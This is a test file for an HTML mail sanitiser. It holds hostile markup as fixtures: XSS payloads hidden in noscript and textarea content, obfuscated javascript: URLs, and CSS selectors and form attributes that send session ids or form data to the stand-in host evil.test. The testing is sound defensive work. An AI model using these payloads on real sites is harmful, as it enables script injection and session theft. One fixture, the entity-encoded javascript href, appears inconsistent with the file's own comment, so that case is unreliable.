@@ -1,0 +1,181 @@
+// The display sanitiser against mail written to reach past it in a real
+// browser: NOSCRIPT and NOEMBED read as markup as well as text, links that
+// could reach back into the front end's window, form attributes that submit
+// the front end's form elsewhere, style selectors that read attribute
+// values, elements left open to take in the page after the mail, and the
+// benign texts and links that only look like script URLs.
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+#include <string>
+
+#include "tests/voruviriv/htmlsanitize.h"
+#include "voruviriv/CMSioObjMail_html.h"
+
+namespace {
+
+using htmltest::Sanitize;
+
+struct Case {
+    const char* in;
+    const char* out;   // null: unchanged
+};
+
+void ExpectAll(const Case* b, const Case* e, std::string (*step)(const std::string&) = Sanitize) {
+    for (const Case* c = b; c != e; ++c) EXPECT_EQ(step(c->in), c->out ? c->out : c->in) << c->in;
+}
+
+#define REL " target=\"new\" rel=\"noopener noreferrer\""
+
+// The content of NOSCRIPT and NOEMBED ends at the first end tag of the
+// element (a reader with scripting on reads it as text) and is neutralised
+// as markup (a reader with scripting off, or a re-parse, reads it so).
+TEST(HtmlSanitizeHostile, NoscriptContentSafeAsTextAndAsMarkup) {
+    const Case cases[] = {
+        {"<noscript><textarea><img title=\"</textarea><img src=x onerror=alert(1)>\"></textarea></noscript>",
+         "<noscript><textarea></textarea><img src=x xxerror=alert(1)>\"></textarea></noscript>"},
+        {"<noscript><title><img title=\"</title><img src=x onerror=alert(1)>\"></title></noscript>",
+         "<noscript><title></title><img src=x xxerror=alert(1)>\"></title></noscript>"},
+        {"<noscript><xmp><img title=\"</xmp><img src=x onerror=alert(1)>\"></xmp></noscript>",
+         "<noscript><xmp></xmp><img src=x xxerror=alert(1)>\"></xmp></noscript>"},
+        {"<noembed><style><img title=\"</style><img src=x onerror=alert(1)>\"></style></noembed>",
+         "<noembed><style></style><img src=x xxerror=alert(1)>\"></style></noembed>"},
+        {"<noscript><style>@import url(http://evil.test/ns.css);</style></noscript>",
+         "<noscript><style>xxxxxxx url(http://evil.test/ns.css);</style></noscript>"},
+        // the text reading ends inside the value: nothing of the cut tag stays
+        {"<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
+         "<noscript></noscript><img src=x xxerror=alert(1)>\"></noscript>"},
+        // nested, the inner tags would end the outer text early
+        {"<noscript><noscript><b>x</b></noscript>", "<noscript>          <b>x</b></noscript>"},
+        // controls: what is closed stays as written
+        {"<noscript><b>ok</b></noscript> after", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+}
+
+// Every A and AREA tag, however its name is set off from its attributes,
+// opens in the named window without a way back to the front end.
+TEST(HtmlSanitizeHostile, LinksGetTargetAndRelWhateverTheirSpelling) {
+    const Case cases[] = {
+        {"<a href=\"http://example.com/\">x</a>", "<a" REL " href=\"http://example.com/\">x</a>"},
+        {"<a\thref=\"http://e.test/\">x</a>", "<a" REL "\thref=\"http://e.test/\">x</a>"},
+        {"<A\nHREF=http://e.test/>x</A>", "<A" REL "\nHREF=http://e.test/>x</A>"},
+        {"<a/href=\"http://e.test/\">x</a>", "<a" REL "/href=\"http://e.test/\">x</a>"},
+        {"<map><area href=\"http://e.test/\" shape=rect></map>",
+         "<map><area" REL " href=\"http://e.test/\" shape=rect></map>"},
+        {"<a href=\"x\" target=_top>x</a>", "<a" REL " href=\"x\" xxxxxx=_top>x</a>"},
+        {"<a target=\"_parent\" rel=opener href=x>y</a>", "<a" REL " xxxxxx=\"_parent\" xxx=opener href=x>y</a>"},
+        {"<a href=x target>y</a>", "<a" REL " href=x xxxxxx>y</a>"},
+        {"<a href=x <!-- c -->y</a>", "<a" REL " href=x >y</a>"},
+        // an '=' waiting for its value at the end cannot take ours in
+        {"<a href=x title=>y</a>", "<a" REL " href=x title=>y</a>"},
+        {"<abbr title=x>a</abbr><address>b</address>", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+}
+
+// Attributes that send a form (the front end's, around the mail) somewhere
+// else or tie an element to it from outside lose their names, and so do
+// those that send the page's address elsewhere.
+TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
+    const Case cases[] = {
+        {"<button formaction=\"http://evil.test/steal\" formmethod=get>Go</button>",
+         "<button xxxxxxxxxx=\"http://evil.test/steal\" xxxxxxxxxx=get>Go</button>"},
+        {"<input type=submit form=mainform formtarget=_top formenctype=text/plain formnovalidate>",
+         "<input type=submit xxxx=mainform xxxxxxxxxx=_top xxxxxxxxxxx=text/plain xxxxxxxxxxxxxx>"},
+        {"<input\nFormAction=//evil.test/ value=x>", "<input\nxxxxxxxxxx=//evil.test/ value=x>"},
+        {"<input name=\"form\" formatted=1 value=\"formaction\">", nullptr},
+        // nor does a link or image send the page's address elsewhere
+        {"<img src=x referrerpolicy=unsafe-url><a href=y ping=\"http://evil.test/p\">z</a>",
+         "<img src=x xxxxxxxxxxxxxx=unsafe-url><a" REL " href=y xxxx=\"http://evil.test/p\">z</a>"},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+}
+
+// Selectors that match on attribute values would let a style read the
+// front end's URLs (the session id among them) character by character;
+// without their '[' they leave their rule invalid.
+TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
+    const Case cases[] = {
+        {"<style>img[src^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>",
+         "<style>imgxsrc^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>"},
+        {"<style>img[ src *= \"rssid=S\" ]{x:y}</style>", "<style>imgx src *= \"rssid=S\" ]{x:y}</style>"},
+        {"<style>[src$=png],[class~=a],[lang|=en],[data-x=y]{}</style>",
+         "<style>xsrc$=png],xclass~=a],xlang|=en],xdata-x=y]{}</style>"},
+        {"<style>img[src/**/^=x]{}</style>", "<style>imgxsrc/**/^=x]{}</style>"},
+        {"<style>img\\5b src^=x]{}</style>", "<style>imgxxx src^=x]{}</style>"},
+        {"<div style=\"color:red;[src^=x]{}\">", "<div style=\"color:red;xsrc^=x]{}\">"},
+        // selectors on the presence of an attribute stay
+        {"<style>a[href]{color:red} td[align] {margin:0}</style>", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+}
+
+// What a mail leaves open is closed at its end, innermost first, so that
+// nothing the page puts after the mail becomes part of it; PLAINTEXT, which
+// no end tag closes, goes like the blocked elements.
+TEST(HtmlSanitizeHostile, NothingLeftOpenAtTheEnd) {
+    const Case cases[] = {
+        {"<textarea>left open", "<textarea>left open</textarea>"},
+        {"<title>t", "<title>t</title>"},
+        {"<xmp>x", "<xmp>x</xmp>"},
+        {"<style>p{}", "<style>p{}</style>"},
+        {"<noscript><b>x", "<noscript><b>x</b></noscript>"},
+        {"<noembed>x", "<noembed>x</noembed>"},
+        {"<style>p{}</style", "<style>p{}</style>"},
+        {"<a href=x>link", "<a" REL " href=x>link</a>"},
+        {"<a href=x><textarea>t", "<a" REL " href=x><textarea>t</textarea></a>"},
+        {"<noscript><a href=x>in</noscript>", "<noscript><a" REL " href=x>in</a></noscript>"},
+        {"<select><option>x", "<select><option>x</select>"},
+        {"<template><p>x", "<template><p>x</template>"},
+        // formatting elements come back after the block that holds the mail
+        {"<font style=\"display:none\"><b>hidden<i>x</b>", "<font style=\"display:none\"><b>hidden<i>x</b></i></font>"},
+        {"<plaintext>rest", "           rest"},
+        {"<a href=x>1</a><a href=y>2", "<a" REL " href=x>1</a><a" REL " href=y>2</a>"},
+        {"<a href=x>1<a href=y>2", "<a" REL " href=x>1<a" REL " href=y>2</a>"},
+        {"<TEXTAREA >x</textarea ><select>y</SELECT>", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+}
+
+// Only an attribute whose value a browser reads as a script URL loses it;
+// a text that merely holds the letters of one, and a link with a colon
+// further on, stay as written.  The spellings a browser reads as a script
+// URL all the same are still refused.
+TEST(HtmlSanitizeHostile, ScriptUrlsReadAsABrowserReadsThem) {
+    const Case cases[] = {
+        {"<img alt=\"Join a vacation as scuba diver, relax in paradise at Bali: book now\" src=\"b.png\">", nullptr},
+        {"<a href=\"http://example.com/join?area=varna&amp;sc=rip&amp;t=10:00\">x</a>",
+         "<a" REL " href=\"http://example.com/join?area=varna&amp;sc=rip&amp;t=10:00\">x</a>"},
+        {"<a href=\"https://example.com/?q=javascript:void\">x</a>",
+         "<a" REL " href=\"https://example.com/?q=javascript:void\">x</a>"},
+        {"<img src=\"a.png\" title=\"javascript: the good parts\">", nullptr},
+        {"<a href=\"jav&#x41;ascript:go()\">", "<a" REL " href=\"jav&#x41;ascript:go()\"></a>"},
+        {"<a href=\"javascript:go()\">x</a>", "<a" REL " href=\"xxxxxxxxxxxxxxx\">x</a>"},
+        {"<a href=\"\x01 javascript:go()\">x</a>", "<a" REL " href=\"xxxxxxxxxxxxxxxxx\">x</a>"},
+        {"<a href=\" &#x0B;java&#x0A;script&colon;go()\">x</a>",
+         "<a" REL " href=\"xxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxx\">x</a>"},
+        {"<img src=`javascript:go()`>", "<img src=xxxxxxxxxxxxxxxxx>"},
+        {"<img lowsrc=\"VBScript:go\">", "<img lowsrc=\"xxxxxxxxxxx\">"},
+        {"<td background=\"da&#x0A;ta:text/html,x\">", "<td background=\"xxxxxxxxxxxxxxxxxxxxxx\">"},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+}
+
+// The public link step: the tag's own target and rel give way to ours.
+TEST(HtmlSanitizeHostile, LinkTargetStep) {
+    const Case cases[] = {
+        {"<a href=x>", "<a" REL " href=x>"},
+        {"<a TARGET=_self href=x>", "<a" REL " xxxxxx=_self href=x>"},
+        {"<a href=x", "<a" REL " href=x"},
+    };
+    ExpectAll(std::begin(cases), std::end(cases), [](const std::string& tag) {
+        char* out = nullptr;
+        EXPECT_EQ(html_add_link_target(tag.c_str(), &out), 0);
+        std::string r = out ? out : "";
+        std::free(out);
+        return r;
+    });
+}
+
+} // namespace
